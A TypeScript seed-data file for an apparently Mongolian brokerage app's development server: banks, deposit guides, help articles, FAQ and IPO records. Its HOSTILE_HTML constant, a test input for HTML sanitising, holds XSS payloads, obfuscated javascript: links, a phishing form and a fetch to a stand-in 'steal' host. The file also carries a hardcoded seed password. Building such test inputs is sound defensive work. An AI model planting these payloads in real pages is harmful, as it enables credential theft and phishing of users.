/** Reference data and texts of the development server: banks, countries, help pages, IPOs. */
import type { IpoRecord } from './records';

export const SEED_PASSWORD = 'Vesk1234';

export const SERVER_CONFIG = {
  chargeFee: 20000,
  fee: 1,
  mcsdAccName: 'ҮЦТХТ-ийн харилцагчийн мөнгөн хөрөнгийн нэгдсэн данс',
};

export const BANKS: readonly { id: number; name: string; bic: string }[] = [
  { id: 1, name: 'Хаан банк', bic: 'AGMOMNUB' },
  { id: 2, name: 'Голомт банк', bic: 'GLMTMNUB' },
  { id: 3, name: 'Худалдаа хөгжлийн банк', bic: 'TDBMMNUB' },
  { id: 4, name: 'Хас банк', bic: 'XACBMNUB' },
  { id: 5, name: 'Төрийн банк', bic: 'STBMMNUB' },
  { id: 6, name: 'Капитрон банк', bic: 'CPTRMNUB' },
  { id: 7, name: 'Богд банк', bic: 'BOGDMNUB' },
  { id: 8, name: 'Ариг банк', bic: 'ARIGMNUB' },
];

export function bankById(id: unknown) {
  return BANKS.find((bank) => String(bank.id) === String(id));
}

/** Countries of the registration form; some entries carry `value` where others carry `name`. */
export const COUNTRIES: readonly ({ id: number; name: string } | { id: number; value: string })[] =
  [
    { id: 1, name: 'Монгол Улс' },
    { id: 2, name: 'ОХУ' },
    { id: 3, value: 'БНХАУ' },
    { id: 4, name: 'БНСУ' },
    { id: 5, value: 'Япон Улс' },
    { id: 6, name: 'АНУ' },
    { id: 7, value: 'ХБНГУ' },
    { id: 8, name: 'Казахстан Улс' },
  ];

export const TICKET_TYPES: readonly { id: number; name: string }[] = [
  { id: 1, name: 'Санал' },
  { id: 2, name: 'Гомдол' },
  { id: 3, name: 'Хүсэлт' },
  { id: 4, name: 'Техникийн асуудал' },
];

export const NOMINAL_ACCOUNT = {
  id: 1,
  code: '9995',
  bankName: 'Хаан банк',
  accountNumber: '5012345678',
  accountName: 'Зэлвиг Хорд ҮЦК - Нэрлэсэн данс',
  currency: 'MNT',
};

export const DEPOSIT_INFO = {
  bankName: 'Хаан банк',
  accountNumber: '5012345679',
  accountName: 'Зэлвиг Хорд ҮЦК - Харилцагчийн данс',
  description: 'Гүйлгээний утга дээр өөрийн регистрийн дугаар болон утасны дугаараа бичнэ үү.',
};

/**
 * The deposit guide of the Profile tab, also opened by "Орлого" of the trading account (9993):
 * money for the trading account goes to the firm's account of DEPOSIT_INFO. The clearing
 * account (9999) is the client's own account at Хас банк (`clearingAccountNumber`), which the
 * Balance tab's deposit page names; the guide says so rather than naming it.
 */
export const DEPOSIT_TIP_HTML =
  '<h3>Дансандаа мөнгө байршуулах заавар</h3>' +
  '<p>Та өөрийн арилжааны дансанд (9993) дараах банкны данс руу шилжүүлэг хийж мөнгө байршуулна.</p>' +
  '<ul>' +
  `<li><b>Банк:</b> ${DEPOSIT_INFO.bankName}</li>` +
  `<li><b>Дансны дугаар:</b> ${DEPOSIT_INFO.accountNumber}</li>` +
  `<li><b>Хүлээн авагч:</b> ${DEPOSIT_INFO.accountName}</li>` +
  '</ul>' +
  '<p><b>Гүйлгээний утга:</b> регистрийн дугаар, утасны дугаар.</p>' +
  '<p>Шилжүүлэг ажлын цагаар 1 цагийн дотор таны дансанд орно.</p>' +
  '<p>Төлбөр тооцооны клиринг дансандаа (9999) мөнгө байршуулах бол Хас банк дахь өөрийн нэрийн дорх данс руу шилжүүлнэ үү. ' +
  'Дансны дугаар нь "Үлдэгдэл" цэсний мөнгөн хөрөнгийн 9999 дансны "Орлого" товчийг дарахад харагдана.</p>';

export const DEPOSITORY_PAGE_HTML =
  '<!doctype html><html lang="mn"><head><meta charset="utf-8"><title>ҮЦТХТ онлайн бүртгэл</title></head>' +
  '<body><h1>ҮЦТХТ-ийн онлайн бүртгэл</h1>' +
  '<p>Хөгжүүлэлтийн сервер: үнэт цаасны данстай эсэхээ шалгах хуудасны орлох хуудас.</p></body></html>';

/**
 * What a compromised or careless content editor could put into the HTML texts the app shows
 * (knob `hostileHtml`): scripts, handlers, script and data links, frames, styles, a form, a
 * refresh and a base that would navigate, and links to a look-alike of the firm's page. Apart
 * from the look-alike links, every address in it is one that the app must never fetch.
 */
export const HOSTILE_HTML =
  '<meta http-equiv="refresh" content="0;url=https://vesk-login.example/">' +
  '<base href="https://vesk-login.example/">' +
  '<style>body { display: none } p { color: red }</style>' +
  "<script>alert('script'); console.log('hostile script ran'); fetch('https://vesk-login.example/steal');</script>" +
  '<h3 onclick="alert(\'h3\')">Мөнгө байршуулах заавар</h3>' +
  '<p style="position:absolute;top:0;left:0;background:url(https://vesk-login.example/bg.png)">Дансны дугаар: 5012345678</p>' +
  '<img src="x" onerror="alert(\'onerror\'); console.log(\'hostile onerror ran\')">' +
  '<img src="http://vesk-login.example/pixel.gif" alt="pixel">' +
  '<svg onload="alert(\'svg\')"><circle r="5"></circle></svg>' +
  '<iframe src="https://vesk-login.example/frame" srcdoc="<script>alert(\'frame\')</script>"></iframe>' +
  '<object data="https://vesk-login.example/object.swf"></object>' +
  '<embed src="https://vesk-login.example/embed.swf">' +
  '<form action="https://vesk-login.example/steal" method="post"><input name="password" value="Нууц үг"><button>Илгээх</button></form>' +
  '<p><a href="javascript:alert(\'link\')">Скрипт холбоос</a> ' +
  '<a href="JaVaScRiPt&colon;alert(\'entity\')">Нуусан скрипт</a> ' +
  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Өгөгдлийн холбоос</a></p>' +
  '<p><a href="https://vesk-login.example/signin" target="_self">Vesk-д дахин нэвтрэх</a> ' +
  '<a href="https://www.vesk.mn@vesk-login.example/">www.vesk.mn</a></p>' +
  '<p>Утас: <a href="tel:+97677001234">7700-1234</a></p>';

export const ARTICLES: readonly {
  id: number;
  title: string;
  daysAgo: number;
  contentHtml: string;
}[] = [
  {
    id: 301,
    title: 'Хувьцаа гэж юу вэ?',
    daysAgo: 3,
    contentHtml:
      '<h2>Хувьцаа гэж юу вэ?</h2><p>Хувьцаа нь компанийн өмчийн нэг хэсгийг эзэмшиж буйг гэрчлэх үнэт цаас юм.</p>' +
      '<p>Хувьцаа эзэмшигч ногдол ашиг авах, хувьцаа эзэмшигчдийн хуралд оролцох эрхтэй.</p>',
  },
  {
    id: 302,
    title: 'Захиалга хэрхэн өгөх вэ?',
    daysAgo: 10,
    contentHtml:
      '<h2>Захиалга өгөх</h2><ol><li>"Захиалга" цэсийг сонгоно.</li><li>Үнэт цаасаа сонгоод үнэ, тоо ширхэгээ оруулна.</li>' +
      '<li>"Авах" эсвэл "Зарах" товчийг дарж баталгаажуулна.</li></ol>',
  },
  {
    id: 303,
    title: 'Анхдагч зах зээлийн арилжаа (IPO)',
    daysAgo: 21,
    contentHtml:
      '<h2>IPO</h2><p>Анхдагч зах зээлд компани хувьцаагаа анх удаа олон нийтэд санал болгодог.</p>' +
      '<p>Захиалгын хугацаа дуусахаас өмнө нэрлэсэн дансандаа мөнгөө байршуулна уу.</p>',
  },
  {
    id: 304,
    title: 'Арилжааны шимтгэл',
    daysAgo: 40,
    contentHtml: '<h2>Шимтгэл</h2><p>Арилжааны шимтгэл нь гүйлгээний дүнгийн 1% байна.</p>',
  },
  {
    id: 305,
    title: 'Ногдол ашиг хэрхэн авах вэ?',
    daysAgo: 75,
    contentHtml:
      '<h2>Ногдол ашиг</h2><p>Ногдол ашиг таны ҮЦТХТ-ийн ногдол ашгийн дансанд (9998) орно.</p>' +
      '<p>"Мөнгө хүсэх" цэсээр өөрийн банкны данс руу шилжүүлэх хүсэлт гаргана.</p>',
  },
];

export const FAQ: readonly { id: number; title: string; content: string }[] = [
  {
    id: 1,
    title: 'Данс нээхэд ямар бичиг баримт хэрэгтэй вэ?',
    content: 'Иргэний үнэмлэхний хоёр талын зураг болон өөрийн зураг (selfie) хэрэгтэй.',
  },
  {
    id: 2,
    title: 'Данс нээх хураамж хэд вэ?',
    content: 'Данс нээх хураамж 20,000 төгрөг бөгөөд QPay-ээр төлнө.',
  },
  {
    id: 3,
    title: 'Арилжаа хэдэн цагт явагддаг вэ?',
    content: 'Арилжаа ажлын өдрүүдэд 10:00-13:00 цагийн хооронд явагдана.',
  },
  {
    id: 4,
    title: 'Захиалгаа хэрхэн цуцлах вэ?',
    content: 'Захиалгын түүх цэснээс идэвхтэй захиалгаа сонгон цуцална.',
  },
  {
    id: 5,
    title: 'Мөнгөө хэрхэн татах вэ?',
    content: 'Профайл цэсний "Мөнгө хүсэх" хэсгээс хүсэлт гаргана. Ажлын 1 өдрийн дотор шилжинэ.',
  },
  {
    id: 6,
    title: 'Нууц үгээ мартсан бол яах вэ?',
    content: 'Нэвтрэх хэсгийн "Нууц үг мартсан?" холбоосоор бүртгэлтэй имэйлдээ код авч шинэчилнэ.',
  },
];

export const NOTIFICATION_SEED: readonly {
  title: string;
  message: string;
  daysAgo: number;
  read: boolean;
}[] = [
  {
    title: 'Захиалга биелэлээ',
    message: 'Таны ATA хувьцааны авах захиалга бүрэн биелэлээ.',
    daysAgo: 0,
    read: false,
  },
  {
    title: 'Шинэ IPO',
    message: 'Саруул Ногоон Бүтээн Байгуулалт ХК-ийн IPO-ийн захиалга эхэллээ.',
    daysAgo: 1,
    read: false,
  },
  {
    title: 'Ногдол ашиг',
    message: 'Хөх Тэнгэр Тээвэр ХК-ийн ногдол ашиг таны дансанд орлоо.',
    daysAgo: 4,
    read: true,
  },
  {
    title: 'Системийн шинэчлэл',
    message: 'Бямба гарагт 02:00-04:00 цагийн хооронд систем шинэчлэгдэнэ.',
    daysAgo: 9,
    read: true,
  },
  {
    title: 'Мөнгө хүсэх хүсэлт',
    message: 'Таны 150,000 төгрөгийн мөнгө хүсэх хүсэлтийг хүлээн авлаа.',
    daysAgo: 12,
    read: false,
  },
];

const ipoDeposit = (account: string) =>
  '<h3>IPO-ийн төлбөр байршуулах</h3>' +
  '<p>Захиалгын дүнгээ дараах нэрлэсэн данс руу шилжүүлнэ үү.</p>' +
  `<ul><li><b>Банк:</b> Хаан банк</li><li><b>Данс:</b> ${account}</li><li><b>Хүлээн авагч:</b> Зэлвиг Хорд ҮЦК - Нэрлэсэн данс</li></ul>` +
  '<p><b>Гүйлгээний утга:</b> регистрийн дугаар, IPO-ийн код.</p>';

/** The IPOs open for subscription; their order periods run from a few days ago to soon. */
export function makeIpos(now: number): IpoRecord[] {
  const at = (days: number, hours = 0) => new Date(now + days * 86400000 + hours * 3600000);
  return [
    {
      id: 501,
      symbol: 'SNB',
      name: 'Саруул Ногоон Бүтээн Байгуулалт ХК',
      code: 'MN00SNB00001',
      price: 1000,
      hasInterest: false,
      interest: 0,
      fee: 1,
      orderStart: at(-4),
      orderEnd: at(6, 5),
      contentHtml: ipoDeposit('5012345678'),
      news: [
        {
          id: 5011,
          title: 'Захиалга эхэллээ',
          intro: 'SNB хувьцааны анхдагч зах зээлийн захиалга эхэллээ.',
          createdAt: at(-4),
        },
        {
          id: 5012,
          title: 'Хуваарилалт',
          intro:
            'Хувьцааг захиалгын дүнгийн харьцаагаар хуваарилна. Хуваарилалтын дүн захиалга дууссанаас хойш 3 хоногийн дотор гарна.',
          createdAt: at(-2),
        },
      ],
    },
    {
      id: 502,
      symbol: 'TMFB',
      name: 'Тэмүүлэл Финанс ХК-ийн бонд',
      code: 'MN00TMFB0001',
      price: 100000,
      hasInterest: true,
      interest: 14.5,
      fee: 0.5,
      orderStart: at(-10),
      orderEnd: at(2, 3),
      contentHtml: ipoDeposit('5012345678'),
      news: [
        {
          id: 5021,
          title: 'Бондын нөхцөл',
          intro: 'Жилийн дээд хүү 14.5%, хугацаа 12 сар, хүүг улирал тутам төлнө.',
          createdAt: at(-10),
        },
      ],
    },
    {
      id: 503,
      symbol: 'OGR',
      name: 'Оргил Гүүр ХК',
      code: 'MN00OGR00001',
      price: 850,
      hasInterest: false,
      interest: 0,
      fee: 1,
      orderStart: at(-7),
      orderEnd: at(0, 10),
      contentHtml: '',
      news: [],
    },
  ];
}
